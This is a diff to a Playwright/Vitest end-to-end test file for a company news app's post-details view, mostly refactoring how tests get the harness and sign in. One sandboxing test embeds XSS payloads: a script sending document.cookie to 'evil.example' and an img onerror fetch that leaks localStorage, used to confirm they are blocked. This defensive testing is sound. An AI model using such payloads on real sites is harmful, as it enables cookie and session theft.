@@ -1,17 +1,10 @@
-import type { BrowserContext, Locator, Page } from 'playwright-core';
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import type { Locator, Page } from 'playwright-core';
+import { describe, expect, it } from 'vitest';
 import { expectAccessible } from './axe';
-import { startHarness, withPage, type Harness } from './harness';
-import { expectHome, reachTutorialSignIn, signInThroughPopup } from './people';
+import { harnessForFile, withPage } from './harness';
+import { namedAccount, reachTutorialSignIn, signInAs } from './people';
 
-let harness: Harness;
-
-beforeAll(async () => {
-  harness = await startHarness();
-});
-afterAll(async () => {
-  await harness?.close();
-});
+const harness = harnessForFile();
 
 const TOWN_HALL = 'Quarterly town hall recording';
 const DATA_PROTECTION = 'Updated data protection policy';
@@ -19,14 +12,8 @@ const HARBOUR = 'Ombrelin opens its new harbour terminal';
 const REPORT = 'Our 2025 sustainability report is out';
 const CURIOUS = 'bd8178e2-0088-6b66-686c-6937a8219c9c';
 
-function account(userName: string) {
-  const user = harness.server.state.users.find((u) => u.userName === userName);
-  if (!user) throw new Error('No demo account ' + userName);
-  return user;
-}
-
 function postId(title: string): string {
-  const post = harness.server.state.posts.posts.find((p) => p.title === title);
+  const post = harness().server.state.posts.posts.find((p) => p.title === title);
   if (!post) throw new Error('No demo post ' + title);
   return post.id;
 }
@@ -45,13 +32,6 @@ async function recordOutsideOpens(page: Page): Promise<void> {
 
 const openedOutside = (page: Page) =>
   page.evaluate(() => (window as unknown as { __opened: string[] }).__opened);
-
-async function signIn(page: Page, context: BrowserContext, userName: string): Promise<void> {
-  const user = account(userName);
-  await reachTutorialSignIn(page);
-  await signInThroughPopup(page, context, user.userName, user.password);
-  await expectHome(page);
-}
 
 async function openDrawerEntry(page: Page, name: string): Promise<void> {
   await page.getByRole('button', { name: 'Open navigation menu' }).click();
@@ -105,7 +85,8 @@ function cutBannerLabels(details: Locator): Promise<string[]> {
 }
 
 function readerEvents(oid: string, name: string): Record<string, unknown>[] {
-  return harness.server.state.loggedEvents
+  const { loggedEvents } = harness().server.state;
+  return loggedEvents
     .filter((batch) => batch.oid === oid)
     .flatMap((batch) => (batch.body as { Events: Record<string, unknown>[] }).Events)
     .filter((event) => event.Name === name);
@@ -113,10 +94,10 @@ function readerEvents(oid: string, name: string): Record<string, unknown>[] {
 
 describe('the post details', () => {
   it('shows the whole post with its body, opens only safe links, and reports the reading', async () => {
-    const reader = account('lena.marchetti');
+    const reader = namedAccount(harness(), 'lena.marchetti');
     const id = postId(TOWN_HALL);
-    await withPage(harness, 'post-details-body', async (page, context) => {
-      await signIn(page, context, reader.userName);
+    await withPage(harness(), 'post-details-body', async (page, context) => {
+      await signInAs(harness(), page, context, reader.userName);
       await recordOutsideOpens(page);
       await openPost(page, TOWN_HALL);
       const details = detailsOf(page, TOWN_HALL);
@@ -200,8 +181,8 @@ describe('the post details', () => {
   });
 
   it('shows the whole body of a post that has no translations', async () => {
-    await withPage(harness, 'post-details-own-body', async (page, context) => {
-      await signIn(page, context, 'lena.marchetti');
+    await withPage(harness(), 'post-details-own-body', async (page, context) => {
+      await signInAs(harness(), page, context, 'lena.marchetti');
       await openPost(page, 'New coffee machines on every floor');
       const body = page.frameLocator('iframe[sandbox]').locator('body');
       await body.getByText('They use fair-trade beans and no capsules.').waitFor();
@@ -216,9 +197,9 @@ describe('the post details', () => {
   });
 
   it('reports a body left unread as not read to its end', async () => {
-    const reader = account('rafael.quint');
-    await withPage(harness, 'post-details-depth', async (page, context) => {
-      await signIn(page, context, reader.userName);
+    const reader = namedAccount(harness(), 'rafael.quint');
+    await withPage(harness(), 'post-details-depth', async (page, context) => {
+      await signInAs(harness(), page, context, reader.userName);
       await openPost(page, TOWN_HALL);
       // The body ends below the screen once its pictures are in.
       await expect
@@ -236,14 +217,14 @@ describe('the post details', () => {
   });
 
   it('takes reactions and the acknowledgement, and puts things back when the back end refuses', async () => {
-    const reader = account('lena.marchetti');
+    const reader = namedAccount(harness(), 'lena.marchetti');
     const id = postId(DATA_PROTECTION);
     const stateOfReader = () =>
-      harness.server.state.posts.readers.get(
-        `${harness.server.state.posts.posts.find((p) => p.id === id)?.tenantId}|${reader.oid}`,
+      harness().server.state.posts.readers.get(
+        `${harness().server.state.posts.posts.find((p) => p.id === id)?.tenantId}|${reader.oid}`,
       );
-    await withPage(harness, 'post-details-reactions', async (page, context) => {
-      await signIn(page, context, reader.userName);
+    await withPage(harness(), 'post-details-reactions', async (page, context) => {
+      await signInAs(harness(), page, context, reader.userName);
       await openPost(page, DATA_PROTECTION);
       const details = detailsOf(page, DATA_PROTECTION);
       const reaction = (name: string) =>
@@ -319,8 +300,8 @@ describe('the post details', () => {
   });
 
   it('opens a PDF in the viewer, zooms a picture, downloads an office file under names never taken twice', async () => {
-    await withPage(harness, 'post-details-attachments', async (page, context) => {
-      await signIn(page, context, 'lena.marchetti');
+    await withPage(harness(), 'post-details-attachments', async (page, context) => {
+      await signInAs(harness(), page, context, 'lena.marchetti');
       await openPost(page, TOWN_HALL);
       const details = detailsOf(page, TOWN_HALL);
       const attachment = (name: string) => details.getByRole('listitem').filter({ hasText: name });
@@ -381,12 +362,12 @@ describe('the post details', () => {
   });
 
   it('saves a kept HTML attachment as a download and never opens it in a tab of the app', async () => {
-    const post = harness.server.state.posts.posts.find((p) => p.title === TOWN_HALL)!;
+    const post = harness().server.state.posts.posts.find((p) => p.title === TOWN_HALL)!;
     const fileId = 'c0ffee00-0000-4000-8000-00000000a11a';
     if (!post.files.some((f) => f.id === fileId)) {
       post.files.push({ id: fileId, fileName: 'Agenda.html', fileExtension: 'html' });
     }
-    await withPage(harness, 'post-details-html-file', async (page, context) => {
+    await withPage(harness(), 'post-details-html-file', async (page, context) => {
       // The file's server answers with a page that would run as the app if it were shown.
       await context.route(`**/api/v1/files/${fileId}*`, (route) =>
         route.fulfill({
@@ -395,7 +376,7 @@ describe('the post details', () => {
           body: '<script>localStorage.setItem("ran", "yes")</script><p>Agenda</p>',
         }),
       );
-      await signIn(page, context, 'lena.marchetti');
+      await signInAs(harness(), page, context, 'lena.marchetti');
       await openPost(page, TOWN_HALL);
       const tabs: string[] = [];
       context.on('page', (opened) => tabs.push(opened.url()));
@@ -421,11 +402,11 @@ describe('the post details', () => {
   });
 
   it('asks for the storage permission a download needs, and says where to give a refused one', async () => {
-    await withPage(harness, 'post-details-permission', async (page, context) => {
+    await withPage(harness(), 'post-details-permission', async (page, context) => {
       await context.addInitScript(() => {
         window.localStorage.setItem('permission:storage', 'denied');
       });
-      await signIn(page, context, 'lena.marchetti');
+      await signInAs(harness(), page, context, 'lena.marchetti');
       await openPost(page, TOWN_HALL);
       let fileRequests = 0;
       page.on('request', (r) => {
@@ -449,12 +430,12 @@ describe('the post details', () => {
 
   it('keeps a script of a body away from the app: no storage, no cookies, no page', async () => {
     await withPage(
-      harness,
+      harness(),
       'post-details-script',
       async (page, context) => {
         const blocked: string[] = [];
         page.on('console', (message) => blocked.push(message.text()));
-        await signIn(page, context, 'lena.marchetti');
+        await signInAs(harness(), page, context, 'lena.marchetti');
         const evil =
           '<p>Hello</p><script>window.parent.postMessage({kind:"link",href:"https://evil.example/"+document.cookie},"*")</script>' +
           '<img src="x" onerror="fetch(\'/leak?\'+localStorage.length)">';
@@ -507,8 +488,8 @@ describe('the post details', () => {
   });
 
   it('swipes through the media, opens them full screen and plays the video with the token', async () => {
-    await withPage(harness, 'post-details-media', async (page, context) => {
-      await signIn(page, context, 'lena.marchetti');
+    await withPage(harness(), 'post-details-media', async (page, context) => {
+      await signInAs(harness(), page, context, 'lena.marchetti');
       const manifest = page.waitForRequest((r) => r.url().includes('/index.m3u8'));
       await openPost(page, HARBOUR);
       const details = detailsOf(page, HARBOUR);
@@ -566,7 +547,7 @@ describe('the post details', () => {
   });
 
   it('lets a guest read a public post, open its file by its public address and go to sign-in', async () => {
-    await withPage(harness, 'post-details-guest', async (page) => {
+    await withPage(harness(), 'post-details-guest', async (page) => {
       await reachTutorialSignIn(page);
       await page.getByRole('button', { name: 'Continue as guest' }).click();
       await openCard(page, REPORT);
@@ -587,7 +568,7 @@ describe('the post details', () => {
       await tap(page, details.getByRole('button', { name: /^Sign in to Ombrelin/ }));
       await details.waitFor({ state: 'detached' });
       // Nothing is reported of a guest's reading.
-      const events = harness.server.state.loggedEvents.flatMap(
+      const events = harness().server.state.loggedEvents.flatMap(
         (batch) => (batch.body as { Events: Record<string, unknown>[] }).Events,
       );
       expect(events.filter((e) => e.PostId === postId(REPORT))).toEqual([]);
